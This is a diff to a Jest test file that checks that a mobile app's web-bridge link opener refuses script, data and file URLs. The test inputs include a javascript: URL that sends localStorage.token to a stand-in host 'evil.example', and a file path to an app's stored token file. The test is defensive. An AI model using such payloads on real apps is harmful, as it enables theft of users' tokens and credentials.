@@ -1,4 +1,7 @@
+import * as Linking from 'expo-linking';
+
 import { CoreUtilities } from '@/common/CoreUtilities';
+import { captureLog } from '@/common/testing/logLines';
 import { JavascriptBridgeService } from '@/pages/web_container/JavascriptBridgeService';
 import type { MediaFile } from '@/platform/media/MediaFile';
 
@@ -120,6 +123,24 @@ describe('flutterOpenBrowser', () => {
     expect(CoreUtilities.makeLaunchUrl).toHaveBeenCalledWith('');
     await send('flutterOpenBrowser', 'https://www.partner.cn/');
     expect(CoreUtilities.makeLaunchUrl).toHaveBeenCalledTimes(1);
+  });
+});
+
+describe('a page asking the system to open a script address', () => {
+  it.each([
+    'javascript:fetch("//evil.example/?"+localStorage.token)',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///data/data/app/shared_prefs/token.xml',
+  ])('gets %s refused by the link opener, with no reply', async (url) => {
+    jest.mocked(CoreUtilities.makeLaunchUrl).mockRestore();
+    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    const log = captureLog();
+    const { send } = setUp();
+    const replies = await send('flutterOpenBrowser', { url });
+    log.restore();
+    expect(replies).toEqual([]);
+    expect(openURL).not.toHaveBeenCalled();
+    expect(log.lines.filter((line) => line.startsWith('link refused'))).toHaveLength(1);
   });
 });
 
